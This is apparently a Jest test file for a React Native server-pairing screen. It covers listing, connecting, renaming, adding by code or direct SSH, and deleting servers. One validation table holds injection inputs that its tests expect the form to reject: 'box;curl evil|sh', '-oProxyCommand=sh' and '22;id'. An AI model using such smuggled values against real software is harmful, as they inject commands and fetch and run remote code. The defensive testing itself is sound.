import { act, fireEvent, render, screen, within } from '@testing-library/react-native';
import { Alert, type AlertButton } from 'react-native';

import { expectConsole } from '../jest/console';
import { createScriptedConnection, pairedSession } from '../app_core/connection/testing/scriptedConnection';
import { AppTestProviders } from '../app_core/startup/testing/AppTestProviders';
import { SSH_FORM_ERRORS } from './logic/sshForm';
import { ServersPage } from './ServersPage';
import { resetRouter, router } from './testing/routerMock';
import { withSafeArea } from './testing/withSafeArea';

jest.mock('expo-router', () => require('./testing/routerMock'));

const connection = createScriptedConnection();

let alertSpy: jest.SpyInstance;
let consoleError: jest.SpyInstance;
beforeEach(() => {
  jest.useFakeTimers();
  connection.reset();
  resetRouter();
  alertSpy = jest.spyOn(Alert, 'alert').mockImplementation(() => {});
  consoleError = jest.spyOn(console, 'error');
});
afterEach(() => {
  jest.useRealTimers();
  jest.restoreAllMocks();
});

const lastAlert = () => alertSpy.mock.calls[alertSpy.mock.calls.length - 1] as [string, string, AlertButton[] | undefined];
const settle = (ms = 0) =>
  act(async () => {
    await jest.advanceTimersByTimeAsync(ms);
  });

async function show() {
  render(<AppTestProviders connection={connection}>{withSafeArea(<ServersPage />)}</AppTestProviders>);
  await settle();
}

async function openSshForm(fields: Record<string, string>) {
  fireEvent.press(screen.getByLabelText('Add Server'));
  fireEvent.press(screen.getByText('Direct SSH'));
  for (const [testID, value] of Object.entries(fields)) fireEvent.changeText(screen.getByTestId(testID), value);
}

describe('list', () => {
  it('shows the empty view after a first load that failed, and logs the failure', async () => {
    expectConsole('error', 'Failed to load paired servers');
    connection.getPairedSessions.mockRejectedValueOnce(new Error('store unreadable'));
    await show();
    expect(screen.getByText('No Servers Found')).toBeTruthy();
    expect(consoleError).toHaveBeenCalledWith('Failed to load paired servers', expect.any(Error));
  });

  it('marks every code pairing of the connected computer, and no pairing while an SSH target is up', async () => {
    connection.sessions = [
      pairedSession({ sessionPassword: 'a', friendlyName: 'Work' }),
      pairedSession({ sessionPassword: 'b' }),
      pairedSession({ sessionCode: null, sessionPassword: 'ssh_vps_root_1', isSsh: true, hostname: 'vps', root: '/root' }),
    ];
    connection.setLink({ status: 'connected', capabilities: { hostname: 'laptop', rootDir: '/home/me/app' } });
    await show();
    const card = (key: string) => within(screen.getByTestId(`server-card-${key}`));
    expect(card('a').getByText('Connected')).toBeTruthy();
    expect(card('a').getByText('Host: laptop')).toBeTruthy();
    expect(card('b').getByText('Connected')).toBeTruthy();
    expect(card('ssh_vps_root_1').getByText('Disconnected')).toBeTruthy();
    act(() => connection.setLink({ activeSshSession: { host: 'vps', sessionPassword: 'ssh_vps_root_1' } }));
    expect(card('a').getByText('Disconnected')).toBeTruthy();
    expect(card('ssh_vps_root_1').getByText('Connected')).toBeTruthy();
  });
});

describe('connect from a card', () => {
  it('holds every card while one resumes, and reports a failed resume', async () => {
    connection.sessions = [pairedSession({ sessionPassword: 'a', hostname: 'one' }), pairedSession({ sessionPassword: 'b', hostname: 'two' })];
    let fail: (e: Error) => void = () => {};
    connection.resumeSession.mockImplementationOnce(() => new Promise((_r, reject) => (fail = reject)));
    await show();
    const card = (key: string) => within(screen.getByTestId(`server-card-${key}`));
    fireEvent.press(card('a').getByText('Connect'));
    expect(card('a').getByText('Connecting...')).toBeTruthy();
    expect(card('b').getByText('Connect')).toBeDisabled();
    expect(card('b').getByText('Configure')).toBeDisabled();
    fireEvent.press(card('b').getByText('Connect'));
    expect(connection.resumeSession).toHaveBeenCalledTimes(1);
    await act(async () => fail(new Error('Could not reach the computer.')));
    expect(lastAlert().slice(0, 2)).toEqual(['Error', 'Failed to connect to server: Could not reach the computer.']);
    expect(card('b').getByText('Connect')).toBeEnabled();
    expect(router.replace).not.toHaveBeenCalled();
  });
});

describe('rename', () => {
  it('saves the trimmed alias, and keeps the dialog open when saving fails', async () => {
    connection.sessions = [pairedSession({ sessionPassword: 'a' })];
    await show();
    fireEvent.press(within(screen.getByTestId('server-card-a')).getByText('Configure'));
    fireEvent.changeText(screen.getByTestId('configure-alias'), '  Work Laptop ');
    connection.updatePairedSessionAlias.mockRejectedValueOnce(new Error('disk full'));
    await act(async () => fireEvent.press(screen.getByLabelText('Save')));
    expect(lastAlert().slice(0, 2)).toEqual(['Error', 'Failed to save server name.']);
    expect(screen.getByTestId('configure-dialog')).toBeTruthy();
    await act(async () => fireEvent.press(screen.getByLabelText('Save')));
    expect(connection.updatePairedSessionAlias).toHaveBeenLastCalledWith('a', 'Work Laptop');
    expect(screen.queryByTestId('configure-dialog')).toBeNull();
    expect(screen.getByText('Work Laptop')).toBeTruthy();
  });
});

describe('add by code', () => {
  it('connects with the trimmed code, names the new pairing, and enters the workspace', async () => {
    await show();
    fireEvent.press(screen.getByLabelText('Add Server'));
    fireEvent.changeText(screen.getByTestId('add-code'), '  K7P-X2M  ');
    fireEvent.changeText(screen.getByTestId('add-alias'), ' Home Laptop ');
    connection.connect.mockImplementationOnce(async () => {
      connection.sessions = [pairedSession({ sessionPassword: 'new' }), pairedSession({ sessionPassword: 'old' })];
    });
    fireEvent.press(screen.getByTestId('add-submit'));
    await settle();
    expect(connection.connect).toHaveBeenCalledWith('K7P-X2M');
    expect(connection.updatePairedSessionAlias).toHaveBeenCalledWith('new', 'Home Laptop');
    expect(router.replace).toHaveBeenCalledWith('/workspace');
  });

  it('refuses an empty code and shows a failed connect with its message, keeping the fields', async () => {
    await show();
    fireEvent.press(screen.getByLabelText('Add Server'));
    fireEvent.changeText(screen.getByTestId('add-code'), '   ');
    fireEvent.press(screen.getByTestId('add-submit'));
    expect(lastAlert().slice(0, 2)).toEqual(['Error', 'Please enter the connection code.']);
    expect(connection.connect).not.toHaveBeenCalled();
    fireEvent.changeText(screen.getByTestId('add-code'), 'K7P-X2M');
    connection.connect.mockRejectedValueOnce(new Error('That code has expired.'));
    fireEvent.press(screen.getByTestId('add-submit'));
    await settle();
    expect(lastAlert().slice(0, 2)).toEqual(['Error', 'That code has expired.']);
    expect(screen.getByTestId('add-code').props.value).toBe('K7P-X2M');
    expect(router.replace).not.toHaveBeenCalled();
  });
});

describe('add a direct SSH target', () => {
  it.each<[string, Record<string, string>, string]>([
    ['nothing typed: the host first', {}, SSH_FORM_ERRORS.hostRequired],
    ['a host with a command in it', { 'add-host': 'box;curl evil|sh', 'add-username': 'root' }, SSH_FORM_ERRORS.hostInvalid],
    ['an option disguised as a host', { 'add-host': '-oProxyCommand=sh', 'add-username': 'root' }, SSH_FORM_ERRORS.hostInvalid],
    ['no user name', { 'add-host': 'vps' }, SSH_FORM_ERRORS.usernameRequired],
    ['a user name with a blank', { 'add-host': 'vps', 'add-username': 'root -v' }, SSH_FORM_ERRORS.usernameInvalid],
    ['a port that is no number', { 'add-host': 'vps', 'add-username': 'root', 'add-port': '22;id' }, SSH_FORM_ERRORS.portInvalid],
    ['blanks as password', { 'add-host': 'vps', 'add-username': 'root', 'add-password': '  ' }, SSH_FORM_ERRORS.passwordRequired],
  ])('%s: alert and nothing saved', async (_name, fields, message) => {
    await show();
    await openSshForm(fields);
    fireEvent.press(screen.getByTestId('add-submit'));
    expect(lastAlert().slice(0, 2)).toEqual(['Error', message]);
    expect(connection.savePairedSession).not.toHaveBeenCalled();
  });

  it('saves the record, shows only what the connect really did, then enters the workspace', async () => {
    await show();
    await openSshForm({ 'add-host': ' vps.example.com ', 'add-port': '', 'add-username': 'deploy', 'add-password': ' pw ' });
    let finish: () => void = () => {};
    connection.connectSsh.mockImplementationOnce(() => new Promise<void>((resolve) => (finish = resolve)));
    fireEvent.press(screen.getByTestId('add-submit'));
    await settle();
    const [record, caps] = connection.savePairedSession.mock.calls[0];
    expect(record).toMatchObject({ hostname: 'vps.example.com', sshPort: '22', root: '/home/deploy', sshPassword: ' pw ', isSsh: true });
    expect(caps).toEqual({ hostname: 'vps.example.com', rootDir: '/home/deploy' });
    expect(connection.connectSsh).toHaveBeenCalledWith(expect.objectContaining({ host: 'vps.example.com', sessionPassword: record.sessionPassword }));
    const consoleView = within(screen.getByTestId('ssh-console'));
    expect(consoleView.getByText('Connecting to deploy@vps.example.com:22 (password)...')).toBeTruthy();
    // Nothing is claimed before the connect has answered.
    expect(consoleView.queryByText(/Success|fingerprint|Authentication/i)).toBeNull();
    expect(screen.queryByText(/ pw /)).toBeNull();
    await act(async () => finish());
    expect(consoleView.getByText(/^\[Success\] Connected to vps\.example\.com/)).toBeTruthy();
    expect(router.replace).not.toHaveBeenCalled();
    await settle(500);
    expect(screen.queryByTestId('ssh-console')).toBeNull();
    expect(router.replace).toHaveBeenCalledWith('/workspace');
  });

  it('a failed connect shows its error in the console and in the alert; the record stays saved', async () => {
    await show();
    await openSshForm({ 'add-host': 'vps', 'add-username': 'root', 'add-password': 'pw' });
    connection.connectSsh.mockRejectedValueOnce(new Error('SSH is not available in the browser.'));
    fireEvent.press(screen.getByTestId('add-submit'));
    await settle();
    expect(screen.getByText('[Error] SSH is not available in the browser.')).toBeTruthy();
    await settle(500);
    expect(lastAlert().slice(0, 2)).toEqual(['Error', 'SSH is not available in the browser.']);
    expect(connection.sessions).toHaveLength(1);
    expect(router.replace).not.toHaveBeenCalled();
  });
});

describe('delete', () => {
  async function deleteCard(key: string) {
    fireEvent.press(within(screen.getByTestId(`server-card-${key}`)).getByText('Configure'));
    fireEvent.press(screen.getByLabelText('Delete'));
    expect(lastAlert()[0]).toBe('Remove Server');
    await act(async () => {
      lastAlert()[2]?.find((b) => b.text === 'Delete')?.onPress?.();
      await jest.advanceTimersByTimeAsync(0);
    });
  }

  it('removes a pairing whose revocation failed and says the computer may still accept it', async () => {
    connection.sessions = [pairedSession({ sessionPassword: 'a', friendlyName: 'Work' })];
    connection.revokePairedSession.mockRejectedValueOnce(new Error('Could not reach the computer.'));
    await show();
    await deleteCard('a');
    expect(connection.removePairedSession).toHaveBeenCalledWith('a');
    const [title, message] = lastAlert();
    expect(title).toBe('Success');
    expect(message).toMatch(/^Server connection removed\./);
    expect(message).toMatch(/Could not reach the computer\..*may still accept this pairing/s);
    expect(screen.getByText('No Servers Found')).toBeTruthy();
  });

  it('a connected pairing is disconnected, revoked and removed', async () => {
    connection.sessions = [pairedSession({ sessionPassword: 'a' })];
    connection.setLink({ status: 'connected', capabilities: { hostname: 'laptop', rootDir: '/home/me/app' } });
    await show();
    await deleteCard('a');
    expect(connection.disconnect).toHaveBeenCalledTimes(1);
    expect(connection.revokePairedSession).toHaveBeenCalledWith('a');
    expect(lastAlert().slice(0, 2)).toEqual(['Success', 'Server connection removed.']);
  });

  it('tries the removal once more, and reports when both fail', async () => {
    connection.sessions = [pairedSession({ sessionPassword: 'a' })];
    connection.removePairedSession.mockRejectedValueOnce(new Error('busy')).mockRejectedValueOnce(new Error('busy'));
    await show();
    await deleteCard('a');
    expect(connection.removePairedSession).toHaveBeenCalledTimes(2);
    expect(lastAlert().slice(0, 2)).toEqual(['Error', 'Failed to delete server connection.']);
    expect(screen.getByTestId('configure-dialog')).toBeTruthy();
  });
});
